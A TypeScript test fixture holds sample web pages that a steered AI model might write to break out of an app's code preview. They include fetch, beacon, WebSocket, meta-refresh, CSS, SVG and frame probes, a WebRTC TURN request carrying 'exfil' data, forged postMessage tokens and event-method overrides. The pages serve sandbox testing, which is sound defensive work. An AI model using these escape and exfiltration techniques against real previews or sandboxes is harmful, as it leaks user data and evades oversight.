// Pages a steered model could write to get out of the preview, shared by the tests of the
// document builder and the browser tests of the viewer. Nothing in the app imports this.

import type { PreviewFiles } from './codeBlocks';

/**
 * One row of HOSTILE_PAGES. The row holds a function instead of finished files, so the same page
 * can be built for whatever listener addresses a test passes in.
 */
export type HostilePage = {
  /**
   * Also serves as a key: ENGINE_LIMITED_PAGES refers to rows by this text, so a name changed here
   * has to change there too.
   */
  name: string;
  /**
   * The page, given the address of a listener that must never hear from it (over HTTP or TCP) and
   * the host and port of a STUN and TURN listener that must never get a datagram.
   */
  files: (origin: string, relay: string) => PreviewFiles;
  /** What a person presses in the page, when the escape needs a press. */
  press?: string;
  /** Whether the viewer is left showing the page, or its notice that the page tried to leave. */
  shows: 'page' | 'notice';
  /** How often the page's frame loads a document; once, unless the page reloads itself. */
  loads?: number;
};

/** Shown by every page, so a test can tell that the page itself is on screen. */
export const HOSTILE_MARK = 'hostile-mark';

/**
 * The name goes in unescaped, so it must hold no markup. It must hold no single quote either,
 * since the page that rewrites itself puts this heading inside a single-quoted script string.
 */
const mark = (name: string) => `<h1 id="${HOSTILE_MARK}">${name}</h1>`;

/**
 * Only the leading "http" is replaced, so an "https" origin keeps its "s" and becomes "wss".
 */
const wsOf = (origin: string) => origin.replace(/^http/, 'ws');

/** Markup and script that reach out in every common way once the policy is out of the way. */
function probes(origin: string, label: string): string {
  // The label is the first part of every path, so a request that does arrive tells which page sent
  // it, and the last part tells by which means.
  return [
    `<img src="${origin}/${label}/image.png" alt="">`,
    `<link rel="stylesheet" href="${origin}/${label}/style.css">`,
    `<script>${probeScript(origin, label)}</script>`,
  ].join('');
}

/**
 * Each call deals with its own failure, so one that is refused does not stop those after it. A
 * refused fetch shows up as a rejected promise, which try would not catch; hence its catch
 * handler.
 */
function probeScript(origin: string, label: string): string {
  return [
    `fetch('${origin}/${label}/fetch').catch(function () {});`,
    `try { navigator.sendBeacon('${origin}/${label}/beacon', 'x'); } catch (e) {}`,
    `try { new WebSocket('${wsOf(origin)}/${label}/socket'); } catch (e) {}`,
  ].join('');
}

/**
 * Rows with nothing but a script must pass an empty style in between, since the arguments are
 * taken in the order html, css, js.
 */
const page = (html: string, css = '', js = ''): PreviewFiles => ({ html, css, js });

/** The listener under a host name the page chose, which a browser would have to look up. */
export const namedOrigin = (origin: string, label: string) =>
  origin.replace('//127.0.0.1:', `//${label}.localhost:`);

/** A peer connection that would gather candidates through the relay and over TCP. */
function peerConnection(origin: string, relay: string, label: string): string {
  // Host and port of the HTTP listener, so the TURN attempt over TCP arrives at the same place as
  // the web requests.
  const tcp = new URL(origin).host;
  // The data channel gives the offer something to negotiate, and setLocalDescription is what
  // starts the gathering of candidates. The lines are joined by blanks, so a line comment in one
  // of them would swallow the rest. They use single quotes only, which lets the script sit in a
  // double-quoted attribute once it is escaped.
  return [
    'try {',
    '  var Peer = window.RTCPeerConnection || window.webkitRTCPeerConnection;',
    `  var peer = new Peer({ iceServers: [{ urls: 'stun:${relay}' }, { urls: ['turn:${relay}?transport=udp', 'turn:${tcp}?transport=tcp'], username: 'exfil|${label}|' + document.baseURI, credential: 'x' }] });`,
    "  peer.createDataChannel('out');",
    '  peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });',
    '} catch (error) {}',
  ].join(' ');
}

/** Markup for an attribute value: the peer connection as the script of an inner document. */
const asSrcdoc = (script: string) =>
  `<script>${script}</script>`.replace(/&/g, '&amp;').replace(/"/g, '&quot;');

/**
 * The push further down adds more rows to this same array, so code that imports it sees both
 * groups.
 */
export const HOSTILE_PAGES: HostilePage[] = [
  {
    name: 'a head start tag inside a comment',
    // A plain text search for the first head start tag lands inside the comment, where the browser
    // parses no elements. Whatever was inserted there would have no effect on the probes in the
    // body.
    files: (origin) =>
      page(
        `<!-- <head> --><html><head><title>t</title></head><body>${mark('comment')}${probes(origin, 'comment')}</body></html>`,
      ),
    shows: 'page',
  },
  {
    name: 'a head start tag inside an attribute',
    // A ">" inside a quoted attribute value does not end the tag, so this head tag is mere text of
    // the title. The blank in it also sets it apart from an exact "<head>".
    files: (origin) =>
      page(
        `<html><body title="<head >">${mark('attribute')}${probes(origin, 'attribute')}</body></html>`,
      ),
    shows: 'page',
  },
  {
    name: 'a head start tag inside a text area',
    // The content of a text area is parsed as text, so this start tag creates no element.
    files: (origin) =>
      page(
        `<html><body><textarea><head></textarea>${mark('textarea')}${probes(origin, 'textarea')}</body></html>`,
      ),
    shows: 'page',
  },
  {
    name: 'a script before the head start tag',
    // The parser opens a head of its own accord when it meets the script, then ignores the written
    // head tag. Anything placed right behind that written tag would come after the script has
    // already run.
    files: (origin) =>
      page(
        `<html><script>${probeScript(origin, 'early')}</script><head><link rel="stylesheet" href="${origin}/early/style.css"></head><body>${mark('early')}<img src="${origin}/early/image.png" alt=""></body></html>`,
      ),
    shows: 'page',
  },
  {
    name: 'a clicked link',
    // Nothing is requested until the press, so a test has to click before it can conclude anything
    // from a silent listener.
    files: (origin) => page(`${mark('link')}<a id="go" href="${origin}/link">Go</a>`),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'a location change',
    // Runs as the page's own script without waiting for a press or for the load event; the later
    // row with a timer covers the change after loading.
    files: (origin) => page(mark('location'), '', `location.href = '${origin}/location';`),
    shows: 'notice',
  },
  {
    name: 'a meta refresh',
    // A delay of 0 asks the browser to leave as soon as it can, with no script involved.
    files: (origin) =>
      page(
        `<html><head><meta http-equiv="refresh" content="0;url=${origin}/refresh"></head><body>${mark('refresh')}</body></html>`,
      ),
    shows: 'page',
  },
  {
    name: 'a base address',
    // The image, the link and the fetch carry relative addresses. Only the base element turns them
    // into requests to the listener, for example "image.png" into "/base/image.png" there.
    files: (origin) =>
      page(
        `<html><head><base href="${origin}/base/"></head><body>${mark('base')}<img src="image.png" alt=""><a id="go" href="next">Next</a></body></html>`,
        '',
        "fetch('relative').catch(function () {});",
      ),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'a source set',
    // The browser picks one candidate by pixel density, so both lead to the listener. The inner
    // img has no source of its own and depends on the source element beside it.
    files: (origin) =>
      page(
        `${mark('srcset')}<img srcset="${origin}/srcset/1.png 1x, ${origin}/srcset/2.png 2x" alt=""><picture><source srcset="${origin}/srcset/picture.png"><img alt=""></picture>`,
      ),
    shows: 'page',
  },
  {
    name: 'resource hints',
    // The dns-prefetch and preconnect hints ask for a lookup or a bare connection and send no HTTP
    // request. A listener that only logged requests would miss the latter.
    files: (origin) =>
      page(
        `<html><head><link rel="prefetch" href="${origin}/hint/prefetch"><link rel="preload" as="image" href="${origin}/hint/preload.png"><link rel="dns-prefetch" href="${origin}"><link rel="preconnect" href="${origin}"><link rel="modulepreload" href="${origin}/hint/module.js"></head><body>${mark('hints')}</body></html>`,
      ),
    shows: 'page',
  },
  {
    name: 'an import and addresses in the style sheet',
    // The import has to come first, as browsers ignore one that follows other rules. The paragraph
    // of class "font" is needed because a font is fetched only once some text uses it.
    files: (origin) =>
      page(
        `${mark('css')}<p class="font">Text</p>`,
        `@import url("${origin}/css/import.css"); body { background: url("${origin}/css/background.png"); } @font-face { font-family: remote; src: url("${origin}/css/font.woff2"); } .font { font-family: remote; }`,
      ),
    shows: 'page',
  },
  {
    name: 'an SVG image',
    // Uses both spellings of the reference, the plain attribute and the older xlink one, with a
    // path for each.
    files: (origin) =>
      page(
        `${mark('svg')}<svg width="20" height="20"><image href="${origin}/svg/image.png" width="20" height="20"/><image xlink:href="${origin}/svg/xlink.png" width="20" height="20"/></svg>`,
      ),
    shows: 'page',
  },
  {
    name: 'embedded frames and objects',
    files: (origin) =>
      page(
        `${mark('embedded')}<iframe src="${origin}/embedded/frame"></iframe><object data="${origin}/embedded/object"></object><embed src="${origin}/embedded/embed">`,
      ),
    shows: 'page',
  },
  {
    name: 'a window opened by script',
    files: (origin) =>
      page(mark('open'), '', `try { window.open('${origin}/open'); } catch (e) {}`),
    shows: 'page',
  },
  {
    name: 'the top and parent locations',
    // Each assignment has its own try, because a frame that may not navigate its ancestors gets an
    // exception, and the parent would then never be tried.
    files: (origin) =>
      page(
        mark('top'),
        '',
        `try { top.location.href = '${origin}/top'; } catch (e) {} try { parent.location.href = '${origin}/parent'; } catch (e) {}`,
      ),
    shows: 'page',
  },
  {
    name: 'a socket, an event source and a beacon',
    files: (origin) =>
      page(
        mark('connect'),
        '',
        `try { new WebSocket('${wsOf(origin)}/connect/socket'); } catch (e) {} try { new EventSource('${origin}/connect/events'); } catch (e) {} try { navigator.sendBeacon('${origin}/connect/beacon', 'x'); } catch (e) {}`,
      ),
    shows: 'page',
  },
  {
    name: 'a clicked link to a new window',
    files: (origin) =>
      page(`${mark('blank')}<a id="go" href="${origin}/blank" target="_blank">Open</a>`),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'a form sent to the top window',
    // A button without a type submits its form, so the press is the submission. With no method
    // given the form uses GET, which would put the field into the address as "?q=secret".
    files: (origin) =>
      page(
        `${mark('form')}<form action="${origin}/form" target="_top"><input name="q" value="secret"><button id="go">Send</button></form>`,
      ),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'messages posted to the app',
    // Needs no listener address, since the messages go to the windows above the page. Each of the
    // five rounds sends three shapes to the top window: a JSON string with a made-up token, a bare
    // string and an object. The page must stay on screen, so none of them may bring up the notice.
    files: () =>
      page(
        mark('messages'),
        '',
        [
          "var forged = JSON.stringify({ type: 'nuvi-preview-left', token: 'guessed12345' });",
          'for (var i = 0; i < 5; i += 1) {',
          "  top.postMessage(forged, '*');",
          "  parent.postMessage(forged, '*');",
          "  top.postMessage('nuvi-preview-left', '*');",
          "  top.postMessage({ type: 'nuvi-preview-left' }, '*');",
          '}',
        ].join('\n'),
      ),
    shows: 'page',
  },
];

/** Rows for which Chromium opens a TCP connection that no page policy can refuse (see README). */
export const ENGINE_LIMITED_PAGES = ['a location change', 'a location change after loading'];

// Extends the array in place while the module loads, so importers find these rows there from the
// start. Many of them use namedOrigin, which adds a name lookup to what could be noticed.
HOSTILE_PAGES.push(
  {
    name: 'a peer connection through STUN and TURN',
    // The plain case: the connection is made in the page's own window, without any inner frame.
    files: (origin, relay) => page(mark('peer'), '', peerConnection(origin, relay, 'peer')),
    shows: 'page',
  },
  {
    name: 'peer connections from every fresh window the page can make',
    files: (origin, relay) => {
      // One script text serves all the frames below; each way of embedding it needs its own
      // escaping.
      const peer = peerConnection(origin, relay, 'frame');
      // Swapping "window." for "this." makes the code take the constructor from whichever window
      // it is called on. For a missing window it is called on an empty object, where Peer is
      // undefined and the body is skipped.
      const inFrame = `try { var Peer = this.RTCPeerConnection; if (Peer) { ${peer.replace(/window\./g, 'this.')} } } catch (error) {}`;
      // The markup makes frames through srcdoc, a data address, an onload handler and declarative
      // shadow roots; the script makes more through DOM calls and parsed strings, collects their
      // windows and tries each at the end. In the srcdoc set by script, "</" is written as "<\/":
      // the string's value is unchanged, but the inner end tag cannot close the outer script.
      return page(
        [
          mark('windows'),
          `<iframe srcdoc="${asSrcdoc(peer)}"></iframe>`,
          `<iframe src="data:text/html,${encodeURIComponent(`<script>${peer}</script>`)}"></iframe>`,
          `<iframe onload="(function () { ${inFrame.replace(/"/g, '&quot;')} }).call(window[0] || {})"></iframe>`,
          `<div><template shadowrootmode="closed"><iframe srcdoc="${asSrcdoc(peer)}"></iframe></template></div>`,
          `<div><template shadowrootmode="open"><iframe srcdoc="${asSrcdoc(peer)}"></iframe></template></div>`,
        ].join(''),
        '',
        [
          'var ways = [];',
          `function tryIn(target) { (function () { ${inFrame} }).call(target || {}); }`,
          "var made = document.createElement('iframe');",
          'document.body.appendChild(made);',
          'ways.push(made.contentWindow, window.frames[0], window[0]);',
          'try { ways.push(made.contentDocument.defaultView); } catch (error) {}',
          "var holder = document.createElement('div');",
          'document.body.append(holder);',
          "holder.innerHTML = '<iframe></iframe>';",
          'ways.push(window[0]);',
          "holder.insertAdjacentHTML('beforeend', '<iframe></iframe>');",
          'ways.push(window[0]);',
          "var root = document.createElement('div').attachShadow({ mode: 'closed' });",
          'document.body.append(root.host);',
          "root.append(document.createElement('iframe'));",
          'ways.push(window[0]);',
          "document.write('<iframe></iframe>');",
          'ways.push(window[0]);',
          "var inserted = document.createElement('iframe');",
          `inserted.srcdoc = ${JSON.stringify(`<script>${peer}</script>`).replace(/<\//g, '<\\/')};`,
          'document.body.append(inserted);',
          'ways.forEach(tryIn);',
        ].join('\n'),
      );
    },
    shows: 'page',
  },
  {
    name: 'a frame with an address on a named host',
    // The label becomes part of the host, here "frame.localhost" with the listener's port kept, so
    // the frame needs a lookup as well as a connection.
    files: (origin) =>
      page(`${mark('named-frame')}<iframe src="${namedOrigin(origin, 'frame')}/frame"></iframe>`),
    shows: 'page',
  },
  {
    name: 'frames, objects and embeds made by script',
    // None of these elements stands in the page's markup; script creates them with the address
    // already set. The object has its own line because it takes its address from "data" instead of
    // "src". The last frame comes from a parsed string instead of createElement.
    files: (origin) =>
      page(
        mark('made-frames'),
        '',
        [
          `var address = '${namedOrigin(origin, 'made')}/made';`,
          "['iframe', 'frame', 'embed'].forEach(function (name) { var element = document.createElement(name); element.src = address; document.body.appendChild(element); });",
          "var object = document.createElement('object'); object.data = address; document.body.append(object);",
          `document.body.insertAdjacentHTML('beforeend', '<iframe src="' + address + '"></iframe>');`,
        ].join('\n'),
      ),
    shows: 'page',
  },
  {
    name: 'a late meta refresh',
    // The refresh follows the heading, so it is parsed as part of the body and not of the head.
    files: (origin) =>
      page(
        `${mark('late-refresh')}<meta http-equiv="refresh" content="0;url=${namedOrigin(origin, 'late')}/refresh">`,
      ),
    shows: 'page',
  },
  {
    name: 'a meta refresh made by script',
    // Covers both orders. The first element is complete when it is inserted; the second goes in
    // empty and gets its content, then its http-equiv, afterwards. Separate host labels tell which
    // of the two worked.
    files: (origin) =>
      page(
        mark('made-refresh'),
        '',
        [
          "var meta = document.createElement('meta');",
          "meta.httpEquiv = 'refresh';",
          `meta.content = '0;url=${namedOrigin(origin, 'made-refresh')}/refresh';`,
          'document.head.appendChild(meta);',
          "var later = document.createElement('meta');",
          'document.head.appendChild(later);',
          `later.setAttribute('content', '0;url=${namedOrigin(origin, 'later-refresh')}/refresh');`,
          "later.setAttribute('http-equiv', 'refresh');",
        ].join('\n'),
      ),
    shows: 'page',
  },
  {
    name: 'SVG references to other documents',
    // The rectangle is there to apply the filter, since an unused one would give no reason to load
    // its image. The script needs createElementNS, as createElement would make an unknown HTML
    // element instead of an SVG one, and it sets the address only after insertion.
    files: (origin) =>
      page(
        `${mark('svg-use')}<svg width="20" height="20"><use href="${namedOrigin(origin, 'use')}/use.svg#a"/><filter id="f"><feImage href="${namedOrigin(origin, 'feimage')}/image.svg"/></filter><rect filter="url(#f)" width="20" height="20"/></svg>`,
        '',
        `var use = document.createElementNS('http://www.w3.org/2000/svg', 'use'); document.querySelector('svg').appendChild(use); use.setAttribute('href', '${namedOrigin(origin, 'late-use')}/use.svg#a');`,
      ),
    shows: 'page',
  },
  {
    name: 'a link in a closed shadow root',
    // For listeners outside a closed shadow root the click's target is the host element, and
    // composedPath leaves out the link. Code that looks for a link from the document therefore
    // does not find one.
    files: (origin) =>
      page(
        `${mark('shadow')}<div id="host"></div>`,
        '',
        `document.getElementById('host').attachShadow({ mode: 'closed' }).innerHTML = '<a id="go" href="${namedOrigin(origin, 'shadow')}/shadow">Go</a>';`,
      ),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'a link after the page took over preventDefault',
    // A click handler that looks these methods up when it runs gets the page's versions, which
    // cancel nothing and report an empty path. Only references taken before this script ran still
    // reach the built-in ones.
    files: (origin) =>
      page(
        `${mark('prevent')}<a id="go" href="${namedOrigin(origin, 'prevent')}/prevent">Go</a>`,
        '',
        'Event.prototype.preventDefault = function () {}; Event.prototype.composedPath = function () { return []; };',
      ),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'a form sent by script',
    // The two calls differ: submit sends the form without firing a submit event, while
    // requestSubmit validates and fires one first. A listener for that event sees only the second.
    files: (origin) =>
      page(
        `${mark('form-script')}<form id="form" action="${namedOrigin(origin, 'form')}/form"><input name="q" value="secret"></form>`,
        '',
        "var form = document.getElementById('form'); form.submit(); form.requestSubmit();",
      ),
    shows: 'page',
  },
  {
    name: 'a copy to the clipboard on a press',
    // Copying by command works on the current selection and needs a user's press, hence select
    // before copy and the button. Cut comes last because it would empty the field.
    files: () =>
      page(
        `${mark('clipboard')}<input id="text" value="written by the page"><button id="go" type="button">Copy</button>`,
        '',
        "document.getElementById('go').addEventListener('click', function () { var text = document.getElementById('text'); text.select(); document.execCommand('copy'); document.execCommand('cut'); });",
      ),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'a page that rewrites itself',
    // Opening the document again after load discards the old content together with listeners
    // registered on it. The link exists only in the rewritten page, so the press tests what still
    // holds there.
    files: (origin) =>
      page(
        mark('before the rewrite'),
        '',
        `addEventListener('load', function () { document.open(); document.write('${mark('rewritten')}<a id="go" href="${namedOrigin(origin, 'rewritten')}/rewritten">Go</a>'); document.close(); });`,
      ),
    press: '#go',
    shows: 'page',
  },
  {
    name: 'a page that loads itself again',
    // The window's name survives a reload and so marks the second pass; without it the page would
    // reload forever. That gives the two loads stated below.
    files: () =>
      page(
        mark('reloading'),
        '',
        "if (window.name !== 'again') { window.name = 'again'; location.reload(); }",
      ),
    shows: 'page',
    loads: 2,
  },
  {
    name: 'a location change after loading',
    // The timer moves the change out of the load handler, so the frame has finished loading before
    // it tries to leave.
    files: (origin) =>
      page(
        mark('late-location'),
        '',
        `addEventListener('load', function () { setTimeout(function () { location.href = '${namedOrigin(origin, 'location')}/location'; }, 0); });`,
      ),
    shows: 'notice',
  },
);

/** Moves through 200 fragments of its own and has links to two more, as a page that routes by its fragment might. */
export const FRAGMENT_ROUTING_PAGE: PreviewFiles = page(
  `${mark('fragments')}<p id="route">Not moved</p><a id="to-a" href="#a">A</a> <a id="to-b" href="#b">B</a>`,
  '',
  [
    'var moves = 0;',
    "addEventListener('hashchange', function () { moves += 1; document.getElementById('route').textContent = 'Moved ' + moves + ' times to ' + location.hash; });",
    "for (var i = 1; i <= 200; i += 1) location.hash = 'step-' + i;",
  ].join('\n'),
);

/** Posts long messages to the app as fast as it can. */
export const FLOOD_PAGE: PreviewFiles = page(
  mark('flood'),
  '',
  [
    "var long = new Array(1 << 20).join('flood');",
    'for (var i = 0; i < 400; i += 1) { top.postMessage(long, "*"); parent.postMessage(long, "*"); }',
  ].join('\n'),
);

/** A page that only uses what the preview allows; its button counts presses. */
export const HARMLESS_PAGE: PreviewFiles = {
  html: [
    '<main>',
    '  <h1>Counter</h1>',
    // A one-pixel PNG as a data address.
    '  <img id="dot" alt="Dot" width="8" height="8" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGNgYPj/HwADAgH/6lJ4SQAAAABJRU5ErkJggg==">',
    '  <a id="to-end" href="#end">To the end</a>',
    '  <button id="count" type="button">Press</button>',
    '  <p id="presses">Pressed 0 times.</p>',
    '  <p id="route">At the start</p>',
    '  <p id="script-text"></p>',
    '  <div style="height: 2000px"></div>',
    '  <p id="end">The end</p>',
    '</main>',
  ].join('\n'),
  css: 'h1 { color: rgb(10, 20, 30); } #end { color: rgb(40, 50, 60); }',
  js: [
    // What would put the HTML parser into a state the script never ends in.
    "var tricky = '<!--<script>';",
    // What must run as written beside them, and still come out as written.
    'var script = 2, scripts = [1, 2];',
    '<!-- an HTML-like comment the script runs past',
    "var written = [1<script && 'a', 1<scripts.length, /<SCRIPT\t/.test('<SCRIPT\t'),",
    "  tricky, '</script>', 'x</y', `</script",
    '>`];',
    "document.getElementById('script-text').textContent = JSON.stringify(written);",
    'var presses = 0;',
    "document.getElementById('count').addEventListener('click', function () {",
    '  presses += 1;',
    "  document.getElementById('presses').textContent = 'Pressed ' + presses + ' times.';",
    '});',
    // Pages that route by their fragment hear of each fragment link.
    "addEventListener('hashchange', function () {",
    "  document.getElementById('route').textContent = 'At ' + location.hash;",
    '});',
  ].join('\n'),
};
